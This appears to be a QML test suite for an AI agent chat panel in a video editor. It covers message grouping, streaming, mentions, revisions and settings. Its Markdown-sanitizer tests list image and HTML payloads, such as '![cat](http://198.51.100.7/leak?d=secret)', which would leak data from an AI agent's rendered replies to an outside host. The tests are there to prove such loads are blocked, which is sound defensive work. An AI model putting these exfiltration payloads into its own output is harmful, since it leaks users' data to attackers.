import QtQuick
import QtQuick.Controls
import QtTest
import Tesk
import "qrc:/qt/qml/Tesk/Editor/AgentConversation.js" as Conversation
import "Find.js" as Find

Item {
    id: root
    width: 200
    height: 200

    // The panel in a window of its own that collects toasts, as the editor window shows them.
    Window {
        id: host
        width: 420
        height: 760
        visible: true

        property var toasts: []
        function showToast(message) { toasts = toasts.concat([message]) }

        AgentPanel {
            id: panel
            anchors.fill: parent
        }
    }

    // A second panel in the test's own window, which takes the test's key presses.
    AgentPanel {
        id: keyPanel
        width: 200
        height: 200
    }

    // A conversation view made afresh, which reads the whole conversation at once.
    Component {
        id: wholeView
        AgentConversationView { }
    }

    // What an asset drag of the library carries.
    Item {
        id: assetDrag
        property var assetIndices: []
        width: 10
        height: 10
        Drag.dragType: Drag.Internal
        Drag.source: assetDrag
    }

    TestCase {
        name: "AgentPanel"
        when: windowShown

        function init() {
            editor.reset()
            panel.expanded = false
            keyPanel.expanded = false
            panel.showSessions = false
            panel.revision = null
            panel.expandedDetails = {}
            panel.settingsOpen = false
            // The expanded dock is made the first time it opens.
            if (promptField())
                promptField().text = ""
            wait(0)
            editor.reset()
            panel.initialConnectionRequested = false
            host.toasts = []
        }

        function find(name) {
            var found = Find.child(panel, name)
            verify(found !== null, name)
            return found
        }
        function promptField() { return Find.child(panel, "agentPrompt") }
        function sendButton() { return find("agentSendButton") }
        function expand() {
            panel.expanded = true
            wait(0)
            waitForRendering(panel)
        }
        function shown(list) {
            return list.filter(function(item) {
                for (var it = item; it; it = it.parent) {
                    if (!it.visible)
                        return false
                }
                return true
            })
        }
        function named(name) {
            return shown(Find.children(panel, function(object) { return object.objectName === name }))
        }

        function test_groupMessages_data() {
            var user = function(at, finished, text) { return { role: "user", text: text || "go", at: at, finishedAt: finished } }
            var step = function(role, text) { return { role: role, text: text || role } }
            return [
                { tag: "messages before the first request form a group each",
                  messages: [step("notice", "a"), step("notice", "b"), user(5, 0)],
                  expected: [{ user: false, steps: ["a"], key: 0, live: ["row:0"], receipt: null },
                             { user: false, steps: ["b"], key: 1, live: ["row:0"], receipt: null },
                             { user: true, steps: [], key: 2, index: 2, live: [], receipt: null }] },
                { tag: "a finished turn's last answer is its receipt",
                  messages: [user(1, 9), step("tool", "t: x"), step("assistant", "done")],
                  expected: [{ user: true, steps: ["t: x"], key: 0, index: 0, live: [], receipt: "done" }] },
                { tag: "an error ends a finished turn as its receipt",
                  messages: [user(1, 9), step("assistant", "mid"), step("error", "failed")],
                  expected: [{ user: true, steps: ["mid"], key: 0, index: 0, live: [], receipt: "failed" }] },
                { tag: "a finished turn ending in a tool call has no receipt",
                  messages: [user(1, 9), step("assistant", "mid"), step("tool", "t")],
                  expected: [{ user: true, steps: ["mid", "t"], key: 0, index: 0, live: [], receipt: null }] },
                { tag: "a running turn folds calls into bursts between single rows",
                  messages: [user(1, 0), step("tool", "a"), step("tool", "b"), step("tool", "c"),
                             step("assistant", "say"), step("command", "ls")],
                  expected: [{ user: true, steps: ["a", "b", "c", "say", "ls"], key: 0, index: 0,
                               live: ["burst:0:a,b,c:tool", "row:3", "burst:4:ls:command"], receipt: null }] },
                { tag: "a burst of both kinds records both",
                  messages: [user(1, 0), step("command", "x"), step("tool", "y")],
                  expected: [{ user: true, steps: ["x", "y"], key: 0, index: 0,
                               live: ["burst:0:x,y:tool+command"], receipt: null }] },
                { tag: "two requests keep their message indices",
                  messages: [step("notice", "n"), user(1, 2), step("assistant", "r1"), user(3, 0)],
                  expected: [{ user: false, steps: ["n"], key: 0, live: ["row:0"], receipt: null },
                             { user: true, steps: [], key: 1, index: 1, live: [], receipt: "r1" },
                             { user: true, steps: [], key: 2, index: 3, live: [], receipt: null }] },
            ]
        }

        function test_groupMessages(data) {
            var groups = Conversation.groupMessages(data.messages)
            compare(groups.length, data.expected.length)
            for (var i = 0; i < groups.length; ++i) {
                var group = groups[i]
                var wanted = data.expected[i]
                compare(group.user !== null, wanted.user, "group " + i)
                compare(group.key, wanted.key)
                if (wanted.user)
                    compare(group.messageIndex, wanted.index)
                compare(group.steps.map(function(s) { return s.text }), wanted.steps)
                compare(group.receipt ? group.receipt.text : null, wanted.receipt)
                compare(group.liveRows.map(function(row) {
                    if (row.calls === undefined)
                        return "row:" + row.index
                    return "burst:" + row.index + ":" + row.calls.map(function(c) { return c.text }).join(",") + ":"
                        + [row.hasTool ? "tool" : "", row.hasCommand ? "command" : ""].filter(Boolean).join("+")
                }), wanted.live)
            }
        }

        function test_safeMarkdown_data() {
            var far = "http://198.51.100.7/leak?d=secret"
            return [
                { tag: "inline image", text: "see ![a cat](" + far + ") here", shows: "see a cat here" },
                { tag: "image with a title", text: "![cat](" + far + " \"title\")", shows: "cat" },
                { tag: "angle-bracket destination", text: "![cat](<" + far + ">)", shows: "cat" },
                { tag: "parentheses in the destination", text: "![cat](http://x/(a)b.png)", shows: "cat" },
                { tag: "reference image", text: "![cat][pic]\n\n[pic]: " + far, shows: "cat" },
                { tag: "collapsed reference", text: "![cat][]\n\n[cat]: " + far, shows: "cat" },
                { tag: "shortcut reference", text: "![cat]\n\n[cat]: " + far, shows: "cat" },
                { tag: "image inside a link", text: "[![cat](" + far + ")](http://example.org)", shows: "cat" },
                { tag: "image inside an image's alt text", text: "![a ![b](" + far + ")](" + far + ")", shows: "a b" },
                { tag: "html img tag", text: "<img src=\"" + far + "\" alt=\"x\">", shows: "<img src=" },
                { tag: "upper-case html tag", text: "<IMG SRC=\"" + far + "\">", shows: "<IMG SRC=" },
                { tag: "html block with a background", text: "<table background=\"" + far + "\"><tr><td>x</td></tr></table>",
                  shows: "<table" },
                { tag: "data url", text: "![dot](data:image/png;base64,iVBORw0KGgo=)", shows: "dot" },
                { tag: "windows line breaks", text: "a\r\n![cat](" + far + ")", shows: "cat" },
                { tag: "an escaped mark stays text", text: "\\![not](x)", shows: "!" },
                { tag: "an image in a code span stays code", text: "`![cat](" + far + ")`", shows: "![cat](" },
                { tag: "an image in a fenced block stays code", text: "```\n![cat](" + far + ")\n```", shows: "![cat](" },
            ]
        }

        // Whatever the form, Qt's Markdown reader is left with no image and no markup to load.
        function test_safeMarkdown(data) {
            var safe = Conversation.safeMarkdown(data.text)
            var document = Qt.createQmlObject("import QtQuick; TextEdit { textFormat: TextEdit.MarkdownText }", root)
            document.text = safe
            var html = document.getFormattedText(0, document.length)
            verify(html.indexOf("<img") < 0, html)
            verify(html.indexOf("198.51.100.7") < 0 || html.indexOf("href=\"http://198.51.100.7") >= 0
                   || data.tag.indexOf("code") >= 0 || data.tag.indexOf("html") >= 0, html)
            verify(document.getText(0, document.length).replace(/\u2060/g, "").indexOf(data.shows) >= 0,
                   document.getText(0, document.length))
            document.destroy()
        }

        // Regrouping after a change is grouping the changed conversation afresh, whatever changed.
        function test_regroupMatchesGrouping() {
            var base = [{ role: "notice", text: "n0" }, { role: "notice", text: "n1" },
                        { role: "user", text: "a", at: 1, finishedAt: 2 }, { role: "tool", text: "t" },
                        { role: "assistant", text: "r" }, { role: "user", text: "b", at: 3, finishedAt: 4 },
                        { role: "assistant", text: "s" }, { role: "user", text: "c", at: 5 },
                        { role: "tool", text: "u" }, { role: "assistant", text: "x" }]
            var edits = [
                { name: "the last answer grows", apply: function(m) { m[9] = { role: "assistant", text: "xy" } } },
                { name: "a message is appended", apply: function(m) { m.push({ role: "command", text: "ls" }) } },
                { name: "a request is appended", apply: function(m) { m.push({ role: "user", text: "d", at: 7 }) } },
                { name: "the running request ends", apply: function(m) { m[7] = { role: "user", text: "c", at: 5, finishedAt: 6 } } },
                { name: "the last request is withdrawn", apply: function(m) { m.splice(7) } },
                { name: "an earlier answer changes", apply: function(m) { m[4] = { role: "assistant", text: "R" } } },
                { name: "a notice is dropped", apply: function(m) { m.splice(1, 1) } },
                { name: "everything is replaced", apply: function(m) { m.splice(0, m.length, { role: "user", text: "z", at: 9 }) } },
                { name: "nothing changes", apply: function(m) { } },
            ]
            for (var e = 0; e < edits.length; ++e) {
                var before = Conversation.groupMessages(base)
                var after = base.slice()
                edits[e].apply(after)
                var keep = Conversation.unchangedGroups(before, Conversation.firstChange(base, after))
                compare(JSON.stringify(Conversation.regroup(before, keep, after)),
                        JSON.stringify(Conversation.groupMessages(after)), edits[e].name)
            }
        }

        function test_markdownBlocks_data() {
            return [
                { tag: "paragraphs", text: "a\n\nb\n\n\nc", blocks: ["a", "b", "c"], starts: [0, 3, 7] },
                { tag: "a fence keeps its blank lines", text: "x\n\n```\n1\n\n2\n```\n\ny",
                  blocks: ["x", "```\n1\n\n2\n```", "y"], starts: [0, 3, 17] },
                { tag: "an unclosed fence holds the rest", text: "~~~\n1\n\n2", blocks: ["~~~\n1\n\n2"], starts: [0] },
                { tag: "each block is made safe", text: "![i](u)\n\n<b>", blocks: ["i", "<\u2060b>"], starts: [0, 9] },
                { tag: "windows line breaks", text: "a\r\n\r\nb", blocks: ["a", "b"], starts: [0, 3] },
            ]
        }

        function test_markdownBlocks(data) {
            var split = Conversation.markdownBlocks(data.text)
            compare(split.blocks.map(function(b) { return b.text }), data.blocks)
            compare(split.blocks.map(function(b) { return b.start }), data.starts)
            // Grown from any earlier part of the text, the blocks are those of the whole text.
            for (var cut = 0; cut <= data.text.length; ++cut) {
                var grown = Conversation.markdownBlocks(data.text, Conversation.markdownBlocks(data.text.slice(0, cut)))
                compare(grown.blocks, split.blocks, "grown from " + cut + " characters")
            }
            compare(Conversation.markdownBlocks("z\n\nq", split).blocks.map(function(b) { return b.text }), ["z", "q"],
                    "an earlier text that is not the start is not reused")
        }

        function test_streamedAnswerGrowsAndTheViewFollows() {
            expand()
            editor.agent.running = true
            var messages = [{ role: "user", text: "go", at: 1000 }]
            for (var i = 0; i < 40; ++i)
                messages.push({ role: "notice", text: "note " + i })
            messages.push({ role: "assistant", text: "first part\n\nsecond" })
            editor.agent.messages = messages
            wait(0)
            waitForRendering(panel)
            var list = find("agentConversation")
            tryVerify(function() { return list.atYEnd })
            var grown = messages.slice()
            grown[grown.length - 1] = { role: "assistant", text: "first part\n\nsecond and third" }
            editor.agent.messages = grown
            wait(0)
            waitForRendering(panel)
            verify(named("agentConversation")[0] === list)
            var shownTexts = Find.children(list, function(o) { return o.text === "second and third" && o.visible })
            compare(shownTexts.length, 1, "the growing block shows the new words")
            tryVerify(function() { return list.atYEnd }, 60000, "a reader at the end follows")
            list.contentY = list.originY
            var top = list.contentY
            editor.agent.messages = grown.concat([{ role: "notice", text: "more" }])
            wait(50)
            compare(list.contentY, top, "a reader who scrolled up stays")
        }

        function test_mentionExpression_data() {
            var eighty = new Array(81).join("x")
            return [
                { tag: "at the start", text: "@intro", query: "intro" },
                { tag: "after white space", text: "look at @intro", query: "intro" },
                { tag: "after a line break", text: "first\n@intro", query: "intro" },
                { tag: "an empty query", text: "look @", query: "" },
                { tag: "right after a letter", text: "a@b", query: null },
                { tag: "eighty characters", text: "@" + eighty, query: eighty },
                { tag: "eighty-one characters", text: "@" + eighty + "y", query: null },
                { tag: "an opening bracket", text: "@in[tro", query: null },
                { tag: "a closing bracket", text: "@in]tro", query: null },
                { tag: "a line break inside", text: "@in\ntro", query: null },
            ]
        }

        function test_mentionExpression(data) {
            expand()
            var queries = []
            editor.answer("agent.mentionCandidates", function(query) {
                queries.push(query)
                return [{ kind: "asset", id: "7", name: "intro.mp4" }]
            })
            var prompt = promptField()
            prompt.text = data.text
            prompt.cursorPosition = prompt.length
            if (data.query === null) {
                compare(panel.mentionStart, -1)
                compare(panel.mentionMatches.length, 0)
                verify(!find("agentMentionSuggestions").visible)
            } else {
                compare(queries[queries.length - 1], data.query)
                compare(panel.mentionStart, data.text.length - data.query.length - 1)
                compare(panel.mentionMatches.length, 1)
                verify(find("agentMentionSuggestions").visible)
            }
        }

        function test_suggestionReplacesTheTypedMention() {
            keyPanel.expanded = true
            editor.answer("agent.mentionCandidates", [{ kind: "asset", id: "7", name: "intro.mp4" }])
            editor.answer("agent.mention", function(kind, id, name) { editor.agent.mentionRequested("@[intro.mp4]") })
            var prompt = Find.child(keyPanel, "agentPrompt")
            prompt.text = "look at @intro and more"
            prompt.cursorPosition = "look at @intro".length
            waitForRendering(keyPanel)
            var suggestion = Find.child(keyPanel, "agentMentionSuggestions").itemAtIndex(0)
            compare(suggestion.text, "intro.mp4 · asset")
            mouseClick(suggestion)
            compare(editor.callsOf("agent.mention")[0].args, ["asset", "7", "intro.mp4"])
            compare(prompt.text, "look at @[intro.mp4]  and more")
            compare(keyPanel.mentionMatches.length, 0)
            verify(prompt.activeFocus)
            prompt.text = ""
            promptField().text = ""
        }

        function test_mentionFromElsewhereExpandsThePanel() {
            compare(panel.expanded, false)
            editor.agent.mentionRequested("@[clip 2]")
            compare(panel.expanded, true)
            compare(promptField().text, "@[clip 2] ")
        }

        function test_sendButtonStates_data() {
            return [
                { tag: "idle with text", prompt: "cut", running: false, connecting: false, revision: false,
                  text: "发送", enabled: true, width: 72 },
                { tag: "idle and blank", prompt: "  \n", running: false, connecting: false, revision: false,
                  text: "发送", enabled: false, width: 72 },
                { tag: "running with an empty prompt", prompt: "", running: true, connecting: false, revision: false,
                  text: "停止", enabled: true, width: 72 },
                { tag: "connecting", prompt: "", running: false, connecting: true, revision: false,
                  text: "停止", enabled: true, width: 72 },
                { tag: "a pending revision", prompt: "again", running: false, connecting: false, revision: true,
                  text: "确认重发", enabled: true, width: 94 },
            ]
        }

        function test_sendButtonStates(data) {
            expand()
            promptField().text = data.prompt
            editor.agent.running = data.running
            editor.agent.connecting = data.connecting
            panel.revision = data.revision ? { index: 0, at: 1, session: "", previous: "" } : null
            var button = sendButton()
            compare(button.text, data.text)
            compare(button.enabled, data.enabled)
            compare(button.implicitWidth, data.width)
        }

        function test_sendClearsThePromptOnlyWhenTaken_data() {
            return [
                { tag: "taken", takes: true, runs: true, left: "" },
                { tag: "taken and failed at once (no program found)", takes: true, runs: false, left: "" },
                { tag: "refused (a project never saved)", takes: false, runs: false, left: "  trim the intro " },
            ]
        }

        function test_sendClearsThePromptOnlyWhenTaken(data) {
            expand()
            editor.answer("agent.send", function(text) {
                editor.agent.running = data.runs
                if (!data.takes)
                    editor.agent.status = "请先保存工程"
                return data.takes
            })
            promptField().text = "  trim the intro "
            mouseClick(sendButton())
            compare(editor.callsOf("agent.send").length, 1)
            compare(editor.callsOf("agent.send")[0].args, ["  trim the intro "])
            compare(promptField().text, data.left)
        }

        function test_controlReturnSendsAndStopButtonCancels() {
            keyPanel.expanded = true
            waitForRendering(keyPanel)
            var prompt = Find.child(keyPanel, "agentPrompt")
            prompt.forceActiveFocus()
            prompt.text = "go"
            prompt.cursorPosition = prompt.length
            keyClick(Qt.Key_Return)
            compare(editor.callsOf("agent.send").length, 0, "Return alone is a line break")
            compare(prompt.text.indexOf("\n") >= 0, true)
            keyClick(Qt.Key_Return, Qt.ControlModifier)
            compare(editor.callsOf("agent.send").length, 1)
            compare(editor.callsOf("agent.send")[0].args, ["go\n"])
            editor.agent.running = true
            mouseClick(Find.child(keyPanel, "agentSendButton"))
            compare(editor.callsOf("agent.cancel").length, 1)
            prompt.text = ""
        }

        function finishedTurn() {
            editor.agent.activeSession = "s1"
            editor.agent.messages = [
                { role: "user", text: "make it shorter", at: 1000, finishedAt: 6000 },
                { role: "tool", text: "tesk_snapshot: {}" },
                { role: "assistant", text: "Done." }
            ]
            wait(0)
            waitForRendering(panel)
        }

        function pressRevise() {
            var revise = named("agentReviseRequest")
            compare(revise.length, 1)
            mouseClick(revise[0])
        }

        function test_revisionConfirmedKeepsEdits() {
            expand()
            finishedTurn()
            promptField().text = "draft"
            pressRevise()
            compare(promptField().text, "make it shorter")
            compare(panel.revision.index, 0)
            compare(panel.revision.at, 1000)
            compare(panel.revision.previous, "draft")
            editor.answer("agent.replaceRequest", function(index, at, text, keep) { return keep ? "" : "confirm_keep_edits" })
            promptField().text = "make it much shorter"
            mouseClick(sendButton())
            var dialog = Find.child(host.contentItem.parent, "agentKeepEditsDialog") || findDialog()
            tryVerify(function() { return dialog.opened })
            compare(editor.callsOf("agent.replaceRequest")[0].args, [0, 1000, "make it much shorter", false])
            dialog.accept()
            compare(editor.callsOf("agent.replaceRequest")[1].args, [0, 1000, "make it much shorter", true])
            compare(panel.revision, null)
            compare(promptField().text, "")
        }

        function findDialog() {
            return Find.children(panel, function(o) { return o.objectName === "agentKeepEditsDialog" })[0]
        }

        function test_refusedRevisionToastsAndStaysPending() {
            expand()
            finishedTurn()
            pressRevise()
            editor.answer("agent.replaceRequest", "unavailable")
            mouseClick(sendButton())
            compare(host.toasts, ["当前请求无法安全撤回或替换，请检查工程是否已有后续改动。"])
            verify(panel.revision !== null)
            verify(!findDialog().opened)
        }

        function test_revisionOfAnotherSessionIsDropped() {
            expand()
            finishedTurn()
            promptField().text = "before"
            pressRevise()
            pressRevise()
            compare(panel.revision.previous, "before", "a second revision keeps the first one's prompt")
            editor.agent.activeSession = "s2"
            mouseClick(sendButton())
            compare(editor.callsOf("agent.replaceRequest").length, 0)
            compare(panel.revision, null)
            compare(promptField().text, "before")
        }

        function test_automaticConnectionOncePerEntry() {
            editor.editing = false
            expand()
            wait(10)
            compare(editor.callsOf("agent.connectAgent").length, 0, "no project, no connection")
            editor.editing = true
            editor.projectEntered()
            wait(10)
            compare(editor.callsOf("agent.connectAgent").length, 1)
            panel.expanded = false
            expand()
            wait(10)
            compare(editor.callsOf("agent.connectAgent").length, 1, "expanding again does not connect again")
            mouseClick(find("agentNewSession"))
            wait(10)
            compare(editor.callsOf("agent.newSession").length, 1)
            compare(editor.callsOf("agent.connectAgent").length, 2)
            editor.projectEntered()
            wait(10)
            compare(editor.callsOf("agent.connectAgent").length, 3)
        }

        // What a conversation view shows, top to bottom: the text of every visible text item.
        function shownTexts(list) {
            var texts = Find.children(list, function(o) {
                return o !== list && typeof o.text === "string" && o.text.length > 0 && o.mapToItem !== undefined
            })
            return shown(texts).map(function(o) {
                var at = o.mapToItem(list.contentItem, 0, 0)
                return { y: at.y, x: at.x, text: o.text }
            }).sort(function(a, b) { return a.y - b.y || a.x - b.x }).map(function(o) { return o.text })
        }

        // An answer streamed into the panel, read a tail at a time, shows what a view that read the
        // whole conversation at once shows, at every step.
        function test_streamedReplyShowsWhatAWholeReloadShows() {
            expand()
            editor.agent.activeSession = "s1"
            editor.agent.running = true
            editor.agent.messages = [
                { role: "user", text: "first", at: 1000, finishedAt: 4000 },
                { role: "tool", text: "tesk_snapshot: {}" },
                { role: "assistant", text: "one **done**" },
                { role: "user", text: "second", at: 5000 }
            ]
            var answer = { role: "assistant", text: "" }
            var steps = [
                { from: 4, tail: [{ role: "tool", text: "tesk_snapshot: {}" }] },
                { from: 5, tail: [{ role: "tool", text: "tesk_batch: {}" }] },
                { from: 6, tail: [{ role: "assistant", text: "first part" }] },
                { from: 6, tail: [{ role: "assistant", text: "first part\n\nsecond" }] },
                { from: 6, tail: [{ role: "assistant", text: "first part\n\nsecond and\n\n- a\n- b ![pic](x.png)" }] },
                { from: 7, tail: [{ role: "command", text: "ls -l" }] },
                { from: 8, tail: [{ role: "assistant", text: "all *set*" }] },
                { from: 3, tail: [{ role: "user", text: "second", at: 5000, finishedAt: 9000 },
                                  { role: "tool", text: "tesk_snapshot: {}" }, { role: "tool", text: "tesk_batch: {}" },
                                  { role: "assistant", text: "first part\n\nsecond and\n\n- a\n- b ![pic](x.png)" },
                                  { role: "command", text: "ls -l" }, { role: "assistant", text: "all *set*" }],
                  finished: true },
            ]
            var list = find("agentConversation")
            for (var s = 0; s < steps.length; ++s) {
                if (steps[s].finished)
                    editor.agent.running = false
                editor.publishMessages(steps[s].from, steps[s].tail)
                var whole = createTemporaryObject(wholeView, host.contentItem,
                                                  { panel: panel, width: list.width, height: list.height })
                verify(whole !== null)
                // Both laid out, as a frame shows them.
                wait(0)
                waitForRendering(panel)
                var streamed = shownTexts(list)
                verify(streamed.length > 0)
                compare(streamed, shownTexts(whole), "after step " + s)
                whole.destroy()
                wait(0)
            }
            compare(editor.agent.messages.length, 9)
            compare(named("agentElapsedDetails").map(function(d) { return d.text }),
                    ["▸ 执行耗时 3 秒", "▸ 执行耗时 4 秒"], "the streamed turn finished")
        }

        function test_liveTurnFoldsItsCalls() {
            expand()
            editor.agent.running = true
            editor.agent.messages = [
                { role: "user", text: "go", at: 1000 },
                { role: "tool", text: "tesk_snapshot: {}" },
                { role: "tool", text: "tesk_batch: {}" },
                { role: "tool", text: "tesk_command: x" },
                { role: "assistant", text: "halfway" },
                { role: "command", text: "ls -l" }
            ]
            wait(0)
            waitForRendering(panel)
            var groups = named("agentToolGroup")
            compare(groups.map(function(g) { return g.text }),
                    ["▸ 调用工具 (tesk_snapshot、tesk_batch 等 3 项)", "▸ 执行命令 (ls -l)"])
            compare(named("agentReviseRequest").length, 0, "no actions while running")
            mouseClick(groups[0])
            compare(panel.expandedDetails["/1000-0/live-0"], true)
            editor.agent.messages = editor.agent.messages.concat([])
            wait(0)
            compare(named("agentToolGroup")[0].text.indexOf("▾ "), 0, "the open section survives a rebuild")
        }

        function test_finishedTurnShowsItsReceipt() {
            expand()
            editor.agent.activeSession = "s1"
            editor.agent.messages = [
                { role: "user", text: "first", finishedAt: 4000 },
                { role: "assistant", text: "one" },
                { role: "user", text: "second", at: 1000, finishedAt: 6400 },
                { role: "tool", text: "t1: a" },
                { role: "command", text: "c1" },
                { role: "assistant", text: "two" }
            ]
            wait(0)
            waitForRendering(panel)
            var elapsed = named("agentElapsedDetails")
            compare(elapsed.length, 2)
            compare(elapsed[1].text, "▸ 执行耗时 5 秒")
            compare(named("agentWithdrawRequest").length, 1, "withdrawal on the last turn only")
            mouseClick(elapsed[1])
            compare(panel.expandedDetails["s1/1000-1/elapsed"], true)
            compare(Object.keys(panel.expandedDetails).length, 1)
            elapsed = named("agentElapsedDetails")
            compare(elapsed[1].text, "▾ 执行耗时 5 秒")
            editor.answer("agent.withdrawLastRequest", false)
            mouseClick(named("agentWithdrawRequest")[0])
            compare(editor.callsOf("agent.withdrawLastRequest").length, 1)
            compare(host.toasts.length, 1)
        }

        function test_remoteImageLoadsNothing() {
            var before = testLoopback.requests
            // A plain fetch through the same engine shows the listener counts what reaches it.
            var control = new XMLHttpRequest()
            control.open("GET", testLoopback.url + "control")
            control.send()
            tryVerify(function() { return testLoopback.requests > before }, 60000, "the listener counts a fetch")
            before = testLoopback.requests
            expand()
            editor.agent.messages = [
                { role: "user", text: "show", at: 1, finishedAt: 2 },
                { role: "assistant", text: "Look: ![a red square](" + testLoopback.url + "leak.png?secret=1)\n\n"
                    + "<img src=\"" + testLoopback.url + "tag.png\">" }
            ]
            wait(0)
            waitForRendering(panel)
            var receipt = named("agentReceipt")[0]
            verify(receipt.getText(0, receipt.length).indexOf("a red square") >= 0)
            // A model name or a session title shows in views that guess their format.
            var guessed = Qt.createQmlObject("import QtQuick; Text { }", root)
            guessed.text = Conversation.inert("<img src=\"" + testLoopback.url + "name.png\">")
            wait(500)
            compare(testLoopback.requests, before)
            verify(guessed.text.indexOf("src=") > 0)
            guessed.destroy()
        }

        function test_dropsBecomeReferences_data() {
            return [
                { tag: "one of two assets taken", taken: "b.mp4", action: Qt.CopyAction },
                { tag: "none taken", taken: "none", action: Qt.IgnoreAction },
            ]
        }

        function test_dropsBecomeReferences(data) {
            expand()
            editor.assets = [{ source: "file:///media/a.mp4" }, { source: "file:///media/b.mp4" }]
            editor.answer("agent.addReference", function(url) { return String(url).indexOf(data.taken) >= 0 })
            assetDrag.assetIndices = [0, 1]
            assetDrag.Drag.hotSpot = Qt.point(5, 5)
            assetDrag.parent = panel
            assetDrag.x = panel.width / 2
            assetDrag.y = panel.height / 2
            assetDrag.Drag.active = true
            var action = assetDrag.Drag.drop()
            assetDrag.Drag.active = false
            assetDrag.parent = root
            compare(editor.callsOf("agent.addReference").map(function(c) { return String(c.args[0]) }),
                    ["file:///media/a.mp4", "file:///media/b.mp4"])
            compare(action, data.action)
        }

        function test_deletingASessionAsksFirst() {
            expand()
            editor.agent.sessions = [{ id: "s1", title: "<b>one</b>" }, { id: "s2", title: "two" }]
            editor.agent.activeSession = "s1"
            panel.showSessions = true
            waitForRendering(panel)
            var remove = named("deleteAgentSession-s2")
            compare(remove.length, 1)
            mouseClick(remove[0])
            var dialog = Find.children(panel, function(o) { return o.objectName === "deleteAgentSessionDialog" })[0]
            tryVerify(function() { return dialog.opened })
            compare(editor.callsOf("agent.deleteSession").length, 0)
            dialog.accept()
            compare(editor.callsOf("agent.deleteSession")[0].args, ["s2"])
            editor.agent.sessions = [{ id: "s1", title: "one" }]
            waitForRendering(panel)
            compare(named("deleteAgentSession-s1").length, 0, "the last session cannot be deleted")
        }

        function test_timesReadInTheInterfaceLanguage() {
            verify(i18n.language.length > 0)
            var at = Date.UTC(2026, 11, 29, 14, 19, 57)
            compare(panel.stamp(at), new Date(at).toLocaleString(Qt.locale(i18n.language), Locale.ShortFormat))
            compare(panel.stamp(0), "")
        }

        function test_settingsTipLeavesTheStatusLineUncovered() {
            expand()
            editor.agent.status = "已连接 Codex"
            var button = find("agentSettingsToggle")
            // The offscreen platform turns hover effects off; a pointer over the button is what counts.
            button.hoverEnabled = true
            testCursor.moveTo(button.mapToGlobal(button.width / 2, button.height / 2))
            mouseMove(button, button.width / 2, button.height / 2)
            var tip = null
            tryVerify(function() {
                var found = shown(Find.children(host.contentItem, function(object) {
                    return object !== button && object.text === "连接设置" && object.width > 0
                        && typeof object.mapToItem === "function"
                }))
                tip = found.length > 0 ? found[0] : null
                return tip !== null
            }, 5000, "the tooltip shows")
            var status = find("agentStatus")
            var a = tip.mapToItem(panel, 0, 0, tip.width, tip.height)
            var b = status.mapToItem(panel, 0, 0, status.width, status.height)
            verify(a.y >= b.y + b.height || a.y + a.height <= b.y || a.x >= b.x + b.width || a.x + a.width <= b.x,
                   "tooltip " + JSON.stringify(a) + " over the status " + JSON.stringify(b))
            mouseMove(panel, 1, 1)
            button.hoverEnabled = false
        }

        function test_settingsFollowTheProvider() {
            expand()
            panel.settingsOpen = true
            editor.agent.reasoningEfforts = ["low", "xhigh", "odd"]
            editor.agent.reasoningEffort = "xhigh"
            wait(0)
            var effort = find("codexEffortInput")
            verify(effort.visible)
            compare(effort.text, "推理强度    超高 ▾")
            verify(find("agentFastMode").visible)
            editor.agent.provider = "WorkBuddy"
            verify(!effort.visible)
            verify(!find("agentFastMode").visible)
            compare(find("codexModelInput").text, "WorkBuddy 默认模型")
            compare(panel.effortLabel("odd"), "odd")
            compare(panel.effortLabel(""), "默认")
            compare(panel.effortLabel("max"), "Max")
        }
    }
}
